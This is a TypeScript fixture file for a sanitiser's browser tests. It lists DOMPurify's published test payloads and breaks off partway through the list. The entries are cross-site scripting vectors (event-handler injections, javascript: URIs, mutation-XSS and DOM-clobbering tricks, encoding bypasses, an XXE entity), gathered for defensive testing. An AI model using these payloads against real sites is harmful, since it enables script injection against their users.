// Public vectors for the article page (e2e/articleSanitiser.e2e.ts): every payload of DOMPurify's
// own test fixtures and every construct of an HTML-leaks list, each cleaned by the real article
// page in Chromium, where nothing may run and nothing be fetched but the article's pictures.
// The payloads are as published; the expectations are ours (the fixtures' expected outputs are
// for DOMPurify's default settings, not the article's).
//
// Sources:
//   cure53/DOMPurify at 1fa97e8f0b671ded461adfe6af255f2aab4202d0, test/fixtures/expect.mjs
//     (221 distinct payloads of 223 entries)
//   cure53/HTTPLeaks at 7028de6cb04af0cf3b433e003c00367efa97872e, leak.html
//     (178 constructs, split at their top-level elements)

/** [title, payload] */
export const PURIFY_FIXTURES: [string, string][] = [
  [
    "Don't remove data URIs from SVG images (see #205)",
    '<svg><image id="v-146" width="500" height="500" xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="data:image/svg+xml;utf8,%3Csvg%20viewBox%3D%220%200%20100%20100%22%20height%3D%22100%22%20width%3D%22100%22%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%20data-name%3D%22Layer%201%22%20id%3D%22Layer_1%22%3E%0A%20%20%3Ctitle%3ECompute%3C%2Ftitle%3E%0A%20%20%3Cg%3E%0A%20%20%20%20%3Crect%20fill%3D%22%239d5025%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2224.74%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%20%20%3Crect%20fill%3D%22%23f58536%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2222.26%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%3C%2Fg%3E%0A%3C%2Fsvg%3E" preserveratio="true" style="border-color: rgb(51, 51, 51); box-sizing: border-box; color: rgb(51, 51, 51); cursor: move; font-family: sans-serif; font-size: 14px; line-height: 20px; outline-color: rgb(51, 51, 51); text-size-adjust: 100%; column-rule-color: rgb(51, 51, 51); -webkit-font-smoothing: antialiased; -webkit-tap-highlight-color: rgba(0, 0, 0, 0); -webkit-text-emphasis-color: rgb(51, 51, 51); -webkit-text-fill-color: rgb(51, 51, 51); -webkit-text-stroke-color: rgb(51, 51, 51); user-select: none; vector-effect: non-scaling-stroke;"></image></svg>',
  ],
  [
    "Don't remove data URIs from SVG images, with href attribute",
    '<svg><image id="v-146" width="500" height="500" xmlns:xlink="http://www.w3.org/1999/xlink" href="data:image/svg+xml;utf8,%3Csvg%20viewBox%3D%220%200%20100%20100%22%20height%3D%22100%22%20width%3D%22100%22%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%20data-name%3D%22Layer%201%22%20id%3D%22Layer_1%22%3E%0A%20%20%3Ctitle%3ECompute%3C%2Ftitle%3E%0A%20%20%3Cg%3E%0A%20%20%20%20%3Crect%20fill%3D%22%239d5025%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2224.74%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%20%20%3Crect%20fill%3D%22%23f58536%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2222.26%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%3C%2Fg%3E%0A%3C%2Fsvg%3E" preserveratio="true" style="border-color: rgb(51, 51, 51); box-sizing: border-box; color: rgb(51, 51, 51); cursor: move; font-family: sans-serif; font-size: 14px; line-height: 20px; outline-color: rgb(51, 51, 51); text-size-adjust: 100%; column-rule-color: rgb(51, 51, 51); -webkit-font-smoothing: antialiased; -webkit-tap-highlight-color: rgba(0, 0, 0, 0); -webkit-text-emphasis-color: rgb(51, 51, 51); -webkit-text-fill-color: rgb(51, 51, 51); -webkit-text-stroke-color: rgb(51, 51, 51); user-select: none; vector-effect: non-scaling-stroke;"></image></svg>',
  ],
  [
    "Don't remove ARIA attributes if not prohibited (see #203)",
    '<div aria-labelledby="msg--title" role="dialog" class="msg"><button class="modal-close" aria-label="close" type="button"><i class="icon-close"></i>some button</button></div>',
  ],
  [
    "Don't remove binary attributes if considered safe (see #168)",
    '<input type=checkbox checked><input type=checkbox onclick>',
  ],
  [
    'Avoid over-zealous stripping of SVG filter elements (see #144)',
    '<svg><defs><filter id="f1"><feGaussianBlur in="SourceGraphic" stdDeviation="15" /></filter></defs><rect width="90" height="90" stroke="green" stroke-width="3" fill="yellow" filter="url(#f1)" /></svg>',
  ],
  [
    'Keep the SVG dominant-baseline presentation attribute (see #1525)',
    '<svg><text dominant-baseline="middle">x</text></svg>',
  ],
  [
    'Keep the SVG text-orientation presentation attribute (see #1525)',
    '<svg><text text-orientation="upright">y</text></svg>',
  ],
  [
    'Keep the SVG pointer-events presentation attribute',
    '<svg><rect pointer-events="none" width="10" height="10"/></svg>',
  ],
  [
    'Keep the SVG vector-effect presentation attribute (see #447)',
    '<svg><circle vector-effect="non-scaling-stroke" cx="0" cy="0" r="30"/></svg>',
  ],
  [
    'safe usage of URI-like attribute values (see #135)',
    '<b href="javascript:alert(1)" title="javascript:alert(2)"></b>',
  ],
  [
    'src Attributes for IMG, AUDIO, VIDEO and SOURCE (see #131)',
    '<img src="data:,123"><audio src="data:,456"></audio><video src="data:,789"></video><source src="data:,012"><div src="data:,345">',
  ],
  [
    'DOM Clobbering against document.createElement() (see #47)',
    '<img src=x name=createElement><img src=y id=createElement>',
  ],
  ['DOM Clobbering against an empty cookie', '<img src=x name=cookie>'],
  [
    'JavaScript URIs using Unicode LS/PS I',
    "123<a href=' javascript:alert(1)'>I am a dolphin!</a>",
  ],
  [
    'JavaScript URIs using Unicode LS/PS II',
    "123<a href=' javascript:alert(1)'>I am a dolphin too!</a>",
  ],
  [
    'JavaScript URIs using Unicode Whitespace',
    "123<a href=' javascript:alert(1)'>CLICK</a><a href='&#xA0javascript:alert(1)'>CLICK</a><a href='&#x1680;javascript:alert(1)'>CLICK</a><a href='&#x180E;javascript:alert(1)'>CLICK</a><a href='&#x2000;javascript:alert(1)'>CLICK</a><a href='&#x2001;javascript:alert(1)'>CLICK</a><a href='&#x2002;javascript:alert(1)'>CLICK</a><a href='&#x2003;javascript:alert(1)'>CLICK</a><a href='&#x2004;javascript:alert(1)'>CLICK</a><a href='&#x2005;javascript:alert(1)'>CLICK</a><a href='&#x2006;javascript:alert(1)'>CLICK</a><a href='&#x2006;javascript:alert(1)'>CLICK</a><a href='&#x2007;javascript:alert(1)'>CLICK</a><a href='&#x2008;javascript:alert(1)'>CLICK</a><a href='&#x2009;javascript:alert(1)'>CLICK</a><a href='&#x200A;javascript:alert(1)'>CLICK</a><a href='&#x200B;javascript:alert(1)'>CLICK</a><a href='&#x205f;javascript:alert(1)'>CLICK</a><a href='&#x3000;javascript:alert(1)'>CLICK</a>",
  ],
  ['Image with data URI src', '<img src=data:image/jpeg,ab798ewqxbaudbuoibeqbla>'],
  [
    'Image with data URI src with whitespace',
    '<img src="\r\ndata:image/jpeg,ab798ewqxbaudbuoibeqbla">',
  ],
  ['Image with JavaScript URI src (DoS on Firefox)', "<img src='javascript:while(1){}'>"],
  ['Link with data URI href', '<a href=data:,evilnastystuff>clickme</a>'],
  ['Simple numbers', '123456'],
  [
    'DOM clobbering XSS by @irsdl using attributes',
    '<form onmouseover=\'alert(1)\'><input name="attributes"><input name="attributes">',
  ],
  ['DOM clobbering: getElementById', '<img src=x name=getElementById>'],
  ['DOM clobbering: location', '<a href="#some-code-here" id="location">invisible'],
  [
    'onclick, onsubmit, onfocus; DOM clobbering: parentNode',
    '<div onclick=alert(0)><form onsubmit=alert(1)><input onfocus=alert(2) name=parentNode>123</form></div>',
  ],
  [
    'onsubmit, onfocus; DOM clobbering: nodeName',
    '<form onsubmit=alert(1)><input onfocus=alert(2) name=nodeName>123</form>',
  ],
  [
    'onsubmit, onfocus; DOM clobbering: nodeType',
    '<form onsubmit=alert(1)><input onfocus=alert(2) name=nodeType>123</form>',
  ],
  [
    'onsubmit, onfocus; DOM clobbering: children',
    '<form onsubmit=alert(1)><input onfocus=alert(2) name=children>123</form>',
  ],
  [
    'onsubmit, onfocus; DOM clobbering: attributes',
    '<form onsubmit=alert(1)><input onfocus=alert(2) name=attributes>123</form>',
  ],
  [
    'onsubmit, onfocus; DOM clobbering: removeChild',
    '<form onsubmit=alert(1)><input onfocus=alert(2) name=removeChild>123</form>',
  ],
  [
    'onsubmit, onfocus; DOM clobbering: removeAttributeNode',
    '<form onsubmit=alert(1)><input onfocus=alert(2) name=removeAttributeNode>123</form>',
  ],
  [
    'onsubmit, onfocus; DOM clobbering: setAttribute',
    '<form onsubmit=alert(1)><input onfocus=alert(2) name=setAttribute>123</form>',
  ],
  ['&gt;style&lt;', '<style>*{color: red}</style>'],
  ['HTML paragraph with text', '<p>hello</p>'],
  ['mXSS Variation I', '<listing>&lt;img onerror="alert(1);//" src=x&gt;<t t></listing>'],
  ['mXSS Variation II', "<img src=x id/=' onerror=alert(1)//'>"],
  [
    'Textarea and comments enabling img element',
    '<textarea>@shafigullin</textarea><!--</textarea><img src=x onerror=alert(1)>-->',
  ],
  [
    'Img element inside noscript terminated inside comment',
    '<b><noscript><!-- </noscript><img src=x onerror=alert(1) --></noscript>',
  ],
  [
    'Img element inside noscript terminated inside attribute',
    '<b><noscript><a alt="</noscript><img src=x onerror=alert(1)>"></noscript>',
  ],
  [
    'Img element inside shadow DOM template',
    '<body><template><s><template><s><img src=x onerror=alert(1)>@shafigullin</s></template></s></template>',
  ],
  [
    'Low-range-ASCII obfuscated JavaScript URI',
    '<a href="\u0001java\u0003script:alert(1)">@shafigullin<a>',
  ],
  [
    'Img inside style inside broken option element',
    '\u0001<option><style></option></select><b><img src=x onerror=alert(1)></style></option>',
  ],
  ['Iframe inside option element', '<option><iframe></select><b><script>alert(1)</script>'],
  ['Closing Iframe and option', '</iframe></option>'],
  [
    'Image after style to trick jQuery tag-completion',
    '<b><style><style/><img src=x onerror=alert(1)>',
  ],
  [
    'Image after self-closing style to trick jQuery tag-completion',
    '<b><style><style////><img src=x onerror=alert(1)></style>',
  ],
  [
    'MathML example',
    '<math xmlns="http://www.w3.org/1998/Math/MathML" display="block">\n  <mrow>\n    <menclose notation="box"><mi>a</mi></menclose><mo>,</mo>\n    <menclose notation="box"><mi mathcolor="#FF0000">a</mi></menclose><mo>,</mo>\n    <menclose notation="box" mathcolor="#FF0000"><mi>a</mi></menclose><mo>,</mo>\n    <menclose notation="box" mathbackground="#80FF80"><mi mathcolor="#FF0000">a</mi></menclose><mo>,</mo>\n    <menclose notation="box" mathcolor="#FF0000" mathbackground="#80FF80"><mi>a</mi></menclose><mo>,</mo>\n    <menclose notation="box"><mi mathbackground="#80FF80">a</mi></menclose>\n  </mrow>\n</math>',
  ],
  [
    'DOM clobbering attack using name=body',
    '<image name=body><image name=adoptNode>@mmrupp<image name=firstElementChild><svg onload=alert(1)>',
  ],
  ['DOM clobbering attack using activeElement', '<image name=activeElement><svg onload=alert(1)>'],
  [
    'DOM clobbering attack using name=body and injecting SVG + keygen',
    '<image name=body><img src=x><svg onload=alert(1); autofocus>, <keygen onfocus=alert(1); autofocus>',
  ],
  [
    'Bypass using multiple unknown attributes',
    '<div onmouseout="javascript:alert(/superevr/)" x=yscript: n>@superevr</div>',
  ],
  [
    'Bypass using event handlers and unknown attributes',
    '<button remove=me onmousedown="javascript:alert(1);" onclick="javascript:alert(1)" >@giutro',
  ],
  [
    'Bypass using DOM bugs when dealing with JS URIs in arbitrary attributes',
    '<a href="javascript:123" onclick="alert(1)">CLICK ME (bypass by @shafigullin)</a>',
  ],
  [
    'Bypass using DOM bugs when dealing with JS URIs in arbitrary attributes (II)',
    '<isindex x="javascript:" onmouseover="alert(1)" label="variation of bypass by @giutro">',
  ],
  ['Bypass using unknown attributes III', '<div wow=removeme onmouseover=alert(1)>text'],
  [
    'Bypass using unknown attributes IV',
    '<input x=javascript: autofocus onfocus=alert(1)><svg id=1 onload=alert(1)></svg>',
  ],
  [
    'Bypass using unknown attributes V',
    '<isindex src="javascript:" onmouseover="alert(1)" label="bypass by @giutro" />',
  ],
  [
    '<form action="javasc ript:alert(1)"><button>XXX</button></fo',
    '<form action="javasc\nript:alert(1)"><button>XXX</button></form>',
  ],
  [
    '<div id="1"><form id="foobar"></form><button form="foobar" f',
    '<div id="1"><form id="foobar"></form><button form="foobar" formaction="javascript:alert(1)">X</button>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="2"><meta charset="x-imap4-modified-utf7">&ADz&AGn&A',
    '<div id="2"><meta charset="x-imap4-modified-utf7">&ADz&AGn&AG0&AEf&ACA&AHM&AHI&AGO&AD0&AGn&ACA&AG8Abg&AGUAcgByAG8AcgA9AGEAbABlAHIAdAAoADEAKQ&ACAAPABi//["\'`-->]]>]</div>',
  ],
  [
    '<div id="3"><meta charset="x-imap4-modified-utf7">&<script&S',
    '<div id="3"><meta charset="x-imap4-modified-utf7">&<script&S1&TS&1>alert&A7&(1)&R&UA;&&<&A9&11/script&X&>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="4">0?<script>Worker("#").onmessage=function(_)eval(',
    '<div id="4">0?<script>Worker("#").onmessage=function(_)eval(_.data)</script> :postMessage(importScripts(\'data:;base64,cG9zdE1lc3NhZ2UoJ2FsZXJ0KDEpJyk\'))//["\'`-->]]>]</div>',
  ],
  [
    '<div id="5"><script>crypto.generateCRMFRequest(\'CN=0\',0,0,nu',
    "<div id=\"5\"><script>crypto.generateCRMFRequest('CN=0',0,0,null,'alert(5)',384,null,'rsa-dual-use')</script>//[\"'`-->]]>]</div>",
  ],
  [
    '<div id="6"><script>({set/**/$($){_/**/setter=$,_=1}}).$=ale',
    '<div id="6"><script>({set/**/$($){_/**/setter=$,_=1}}).$=alert</script>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="7"><input onfocus=alert(7) autofocus>//["\'`-->]]>]<',
    '<div id="7"><input onfocus=alert(7) autofocus>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="8"><input onblur=alert(8) autofocus><input autofocu',
    '<div id="8"><input onblur=alert(8) autofocus><input autofocus>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="9"><a style="-o-link:\'javascript:alert(9)\';-o-link-',
    '<div id="9"><a style="-o-link:\'javascript:alert(9)\';-o-link-source:current">X</a>//["\'`-->]]>]</div>\n\n<div id="10"><video poster=javascript:alert(10)//></video>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="11"><svg xmlns="http://www.w3.org/2000/svg"><g onlo',
    '<div id="11"><svg xmlns="http://www.w3.org/2000/svg"><g onload="javascript:alert(11)"></g></svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="12"><body onscroll=alert(12)><br><br><br><br><br><b',
    '<div id="12"><body onscroll=alert(12)><br><br><br><br><br><br>...<br><br><br><br><input autofocus>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="13"><x repeat="template" repeat-start="999999">0<y',
    '<div id="13"><x repeat="template" repeat-start="999999">0<y repeat="template" repeat-start="999999">1</y></x>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="14"><input pattern=^((a+.)a)+$ value=aaaaaaaaaaaaaa',
    '<div id="14"><input pattern=^((a+.)a)+$ value=aaaaaaaaaaaaaaaaaaaaaaaaaaaaaa!>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="15"><script>({0:#0=alert/#0#/#0#(0)})</script>//["\'',
    '<div id="15"><script>({0:#0=alert/#0#/#0#(0)})</script>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="16">X<x style=`behavior:url(#default#time2)` onbegi',
    '<div id="16">X<x style=`behavior:url(#default#time2)` onbegin=`alert(16)` >//["\'`-->]]>]</div>',
  ],
  [
    '<div id="17"><?xml-stylesheet href="javascript:alert(17)"?><',
    '<div id="17"><?xml-stylesheet href="javascript:alert(17)"?><root/>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="18"><script xmlns="http://www.w3.org/1999/xhtml">al',
    '<div id="18"><script xmlns="http://www.w3.org/1999/xhtml">alert(1)</script>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="19"><meta charset="x-mac-farsi">¼script ¾alert(19)/',
    '<div id="19"><meta charset="x-mac-farsi">¼script ¾alert(19)//¼/script ¾//["\'`-->]]>]</div>',
  ],
  [
    '<div id="20"><script>ReferenceError.prototype.__defineGetter',
    '<div id="20"><script>ReferenceError.prototype.__defineGetter__(\'name\', function(){alert(20)}),x</script>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="21"><script>Object.__noSuchMethod__ = Function,[{}]',
    '<div id="21"><script>Object.__noSuchMethod__ = Function,[{}][0].constructor._(\'alert(21)\')()</script>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="22"><input onblur=focus() autofocus><input>//["\'`--',
    '<div id="22"><input onblur=focus() autofocus><input>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="23"><form id=foobar onforminput=alert(23)><input></',
    '<div id="23"><form id=foobar onforminput=alert(23)><input></form><button form=test onformchange=alert(2)>X</button>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="24">1<set/xmlns=`urn:schemas-microsoft-com:time` st',
    '<div id="24">1<set/xmlns=`urn:schemas-microsoft-com:time` style=`behAvior:url(#default#time2)` attributename=`innerhtml` to=`<img/src="x"onerror=alert(24)>`>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="25"><script src="#">{alert(25)}</script>;1//["\'`-->',
    '<div id="25"><script src="#">{alert(25)}</script>;1//["\'`-->]]>]</div>',
  ],
  [
    '<div id="26">+ADw-html+AD4APA-body+AD4APA-div+AD4-top secret',
    '<div id="26">+ADw-html+AD4APA-body+AD4APA-div+AD4-top secret+ADw-/div+AD4APA-/body+AD4APA-/html+AD4-.toXMLString().match(/.*/m),alert(RegExp.input);//["\'`-->]]>]</div>',
  ],
  [
    '<div id="27"><style>p[foo=bar{}*{-o-link:\'javascript:alert(2',
    '<div id="27"><style>p[foo=bar{}*{-o-link:\'javascript:alert(27)\'}{}*{-o-link-source:current}*{background:red}]{background:green};</style>//["\'`-->]]>]</div><div id="28">1<animate/xmlns=urn:schemas-microsoft-com:time style=behavior:url(#default#time2)  attributename=innerhtml values=<img/src="."onerror=alert(28)>>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="29"><link rel=stylesheet href=data:,*%7bx:expressio',
    '<div id="29"><link rel=stylesheet href=data:,*%7bx:expression(alert(29))%7d//["\'`-->]]>]</div>',
  ],
  [
    '<div id="30"><style>@import "data:,*%7bx:expression(alert(30',
    '<div id="30"><style>@import "data:,*%7bx:expression(alert(30))%7D";</style>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="31"><frameset onload=alert(31)>//["\'`-->]]>]</div>',
    '<div id="31"><frameset onload=alert(31)>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="32"><table background="javascript:alert(32)"></tabl',
    '<div id="32"><table background="javascript:alert(32)"></table>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="33"><a style="pointer-events:none;position:absolute',
    '<div id="33"><a style="pointer-events:none;position:absolute;"><a style="position:absolute;" onclick="alert(33);">XXX</a></a><a href="javascript:alert(2)">XXX</a>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="34">1<vmlframe xmlns=urn:schemas-microsoft-com:vml',
    '<div id="34">1<vmlframe xmlns=urn:schemas-microsoft-com:vml style=behavior:url(#default#vml);position:absolute;width:100%;height:100% src=test.vml#xss></vmlframe>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="35">1<a href=#><line xmlns=urn:schemas-microsoft-co',
    '<div id="35">1<a href=#><line xmlns=urn:schemas-microsoft-com:vml style=behavior:url(#default#vml);position:absolute href=javascript:alert(35) strokecolor=white strokeweight=1000px from=0 to=1000 /></a>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="36"><a style="behavior:url(#default#AnchorClick);"',
    '<div id="36"><a style="behavior:url(#default#AnchorClick);" folder="javascript:alert(36)">XXX</a>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="37"><!--<img src="--><img src=x onerror=alert(37)//',
    '<div id="37"><!--<img src="--><img src=x onerror=alert(37)//">//["\'`-->]]>]</div>',
  ],
  [
    '<div id="38"><comment><img src="</comment><img src=x onerror',
    '<div id="38"><comment><img src="</comment><img src=x onerror=alert(38)//">//["\'`-->]]>]</div><div id="39"><!-- up to Opera 11.52, FF 3.6.28 -->',
  ],
  [
    '<![><img src="]><img src=x onerror=alert(39)//">',
    '<![><img src="]><img src=x onerror=alert(39)//">',
  ],
  [
    '<!-- IE9+, FF4+, Opera 11.60+, Safari 4.0.4+, GC7+ --> <svg',
    '<!-- IE9+, FF4+, Opera 11.60+, Safari 4.0.4+, GC7+  -->\n<svg><![CDATA[><image xlink:href="]]><img src=x onerror=alert(2)//"></svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="40"><style><img src="</style><img src=x onerror=ale',
    '<div id="40"><style><img src="</style><img src=x onerror=alert(40)//">//["\'`-->]]>]</div>',
  ],
  [
    '<div id="41"><li style=list-style:url() onerror=alert(41)></',
    '<div id="41"><li style=list-style:url() onerror=alert(41)></li>',
  ],
  [
    '<div style=content:url(data:image/svg+xml,%3Csvg/%3E);visibi',
    '<div style=content:url(data:image/svg+xml,%3Csvg/%3E);visibility:hidden onload=alert(41)></div>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="42"><head><base href="javascript://"/></head><body>',
    '<div id="42"><head><base href="javascript://"/></head><body><a href="/. /,alert(42)//#">XXX</a></body>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="43"><?xml version="1.0" standalone="no"?>',
    '<div id="43"><?xml version="1.0" standalone="no"?>',
  ],
  [
    '<html xmlns="http://www.w3.org/1999/xhtml"> <head> <style ty',
    '<html xmlns="http://www.w3.org/1999/xhtml">\n<head>\n<style type="text/css">\n@font-face {font-family: y; src: url("font.svg#x") format("svg");} body {font: 100px "y";}\n</style>\n</head>\n<body>Hello</body>\n</html>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="44"><style>*[{}@import\'test.css?]{color: green;}</s',
    '<div id="44"><style>*[{}@import\'test.css?]{color: green;}</style>X//["\'`-->]]>]</div>',
  ],
  [
    '<div id="45"><div style="font-family:\'foo[a];color:red;\';">X',
    '<div id="45"><div style="font-family:\'foo[a];color:red;\';">XXX</div>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="46"><div style="font-family:foo}color=red;">XXX</di',
    '<div id="46"><div style="font-family:foo}color=red;">XXX</div>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="47"><svg xmlns="http://www.w3.org/2000/svg"><script',
    '<div id="47"><svg xmlns="http://www.w3.org/2000/svg"><script>alert(47)</script></svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="48"><SCRIPT FOR=document EVENT=onreadystatechange>a',
    '<div id="48"><SCRIPT FOR=document EVENT=onreadystatechange>alert(48)</SCRIPT>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="49"><OBJECT CLASSID="clsid:333C7BC4-460F-11D0-BC04-',
    '<div id="49"><OBJECT CLASSID="clsid:333C7BC4-460F-11D0-BC04-0080C7055A83"><PARAM NAME="DataURL" VALUE="javascript:alert(49)"></OBJECT>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="50"><object data="data:text/html;base64,PHNjcmlwdD5',
    '<div id="50"><object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="51"><embed src="data:text/html;base64,PHNjcmlwdD5hb',
    '<div id="51"><embed src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></embed>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="52"><x style="behavior:url(test.sct)">//["\'`-->]]>]',
    '<div id="52"><x style="behavior:url(test.sct)">//["\'`-->]]>]</div><div id="53"><xml id="xss" src="test.htc"></xml>',
  ],
  [
    '<label dataformatas="html" datasrc="#xss" datafld="payload">',
    '<label dataformatas="html" datasrc="#xss" datafld="payload"></label>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="54"><script>[{\'a\':Object.prototype.__defineSetter__',
    "<div id=\"54\"><script>[{'a':Object.prototype.__defineSetter__('b',function(){alert(arguments[0])}),'b':['secret']}]</script>//[\"'`-->]]>]</div>",
  ],
  [
    '<div id="55"><video><source onerror="alert(55)">//["\'`-->]]>',
    '<div id="55"><video><source onerror="alert(55)">//["\'`-->]]>]</div>',
  ],
  [
    '<div id="56"><video onerror="alert(56)"><source></source></v',
    '<div id="56"><video onerror="alert(56)"><source></source></video>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="57"><b <script>alert(57)//</script>0</script></b>//',
    '<div id="57"><b <script>alert(57)//</script>0</script></b>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="58"><b><script<b></b><alert(58)</script </b></b>//[',
    '<div id="58"><b><script<b></b><alert(58)</script </b></b>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="59"><div id="div1"><input value="``onmouseover=aler',
    '<div id="59"><div id="div1"><input value="``onmouseover=alert(59)"></div> <div id="div2"></div><script>document.getElementById("div2").innerHTML = document.getElementById("div1").innerHTML;</script>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="60"><div style="[a]color[b]:[c]red">XXX</div>//["\'`',
    '<div id="60"><div style="[a]color[b]:[c]red">XXX</div>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="62"><!-- IE 6-8 --> <x \'="foo"><x foo=\'><img src=x',
    "<div id=\"62\"><!-- IE 6-8 -->\n<x '=\"foo\"><x foo='><img src=x onerror=alert(62)//'>\n<!-- IE 6-9 -->\n<! '=\"foo\"><x foo='><img src=x onerror=alert(2)//'>\n<? '=\"foo\"><x foo='><img src=x onerror=alert(3)//'>//[\"'`-->]]>]</div>",
  ],
  [
    '<div id="63"><embed src="javascript:alert(63)"></embed> // O',
    '<div id="63"><embed src="javascript:alert(63)"></embed> // O10.10↓, OM10.0↓, GC6↓, FF\n<img src="javascript:alert(2)">\n<image src="javascript:alert(2)"> // IE6, O10.10↓, OM10.0↓\n<script src="javascript:alert(3)"></script> // IE6, O11.01↓, OM10.1↓//["\'`-->]]>]</div>',
  ],
  [
    '<div id="64"><!DOCTYPE x[<!ENTITY x SYSTEM "http://html5sec.',
    '<div id="64"><!DOCTYPE x[<!ENTITY x SYSTEM "http://html5sec.org/test.xxe">]><y>&x;</y>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="65"><svg onload="javascript:alert(65)" xmlns="http:',
    '<div id="65"><svg onload="javascript:alert(65)" xmlns="http://www.w3.org/2000/svg"></svg>//["\'`-->]]>]</div><div id="66"><?xml version="1.0"?>',
  ],
  [
    '<?xml-stylesheet type="text/xsl" href="data:,%3Cxsl:transfor',
    '<?xml-stylesheet type="text/xsl" href="data:,%3Cxsl:transform version=\'1.0\' xmlns:xsl=\'http://www.w3.org/1999/XSL/Transform\' id=\'xss\'%3E%3Cxsl:output method=\'html\'/%3E%3Cxsl:template match=\'/\'%3E%3Cscript%3Ealert(66)%3C/script%3E%3C/xsl:template%3E%3C/xsl:transform%3E"?>\n<root/>//["\'`-->]]>]</div>\n<div id="67"><!DOCTYPE x [\n    <!ATTLIST img xmlns CDATA "http://www.w3.org/1999/xhtml" src CDATA "xx"\n onerror CDATA "alert(67)"\n onload CDATA "alert(2)">\n]><img />//["\'`-->]]>]</div>',
  ],
  [
    '<div id="68"><doc xmlns:xlink="http://www.w3.org/1999/xlink"',
    '<div id="68"><doc xmlns:xlink="http://www.w3.org/1999/xlink" xmlns:html="http://www.w3.org/1999/xhtml">\n    <html:style /><x xlink:href="javascript:alert(68)" xlink:type="simple">XXX</x>\n</doc>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="69"><card xmlns="http://www.wapforum.org/2001/wml">',
    '<div id="69"><card xmlns="http://www.wapforum.org/2001/wml"><onevent type="ontimer"><go href="javascript:alert(69)"/></onevent><timer value="1"/></card>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="70"><div style=width:1px;filter:glow onfilterchange',
    '<div id="70"><div style=width:1px;filter:glow onfilterchange=alert(70)>x</div>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="71"><// style=x:expression\u00028alert(71)\u00029>//["\'`-->]]',
    '<div id="71"><// style=x:expression\u00028alert(71)\u00029>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="72"><form><button formaction="javascript:alert(72)"',
    '<div id="72"><form><button formaction="javascript:alert(72)">X</button>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="73"><event-source src="event.php" onload="alert(73)',
    '<div id="73"><event-source src="event.php" onload="alert(73)">//["\'`-->]]>]</div>',
  ],
  [
    '<div id="74"><a href="javascript:alert(74)"><event-source sr',
    '<div id="74"><a href="javascript:alert(74)"><event-source src="data:application/x-dom-event-stream,Event:click%0Adata:XXX%0A%0A" /></a>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="75"><script<{alert(75)}/></script </>//["\'`-->]]>]<',
    '<div id="75"><script<{alert(75)}/></script </>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="76"><?xml-stylesheet type="text/css"?><!DOCTYPE x S',
    '<div id="76"><?xml-stylesheet type="text/css"?><!DOCTYPE x SYSTEM "test.dtd"><x>&x;</x>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="77"><?xml-stylesheet type="text/css"?><root style="',
    '<div id="77"><?xml-stylesheet type="text/css"?><root style="x:expression(alert(77))"/>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="78"><?xml-stylesheet type="text/xsl" href="#"?><img',
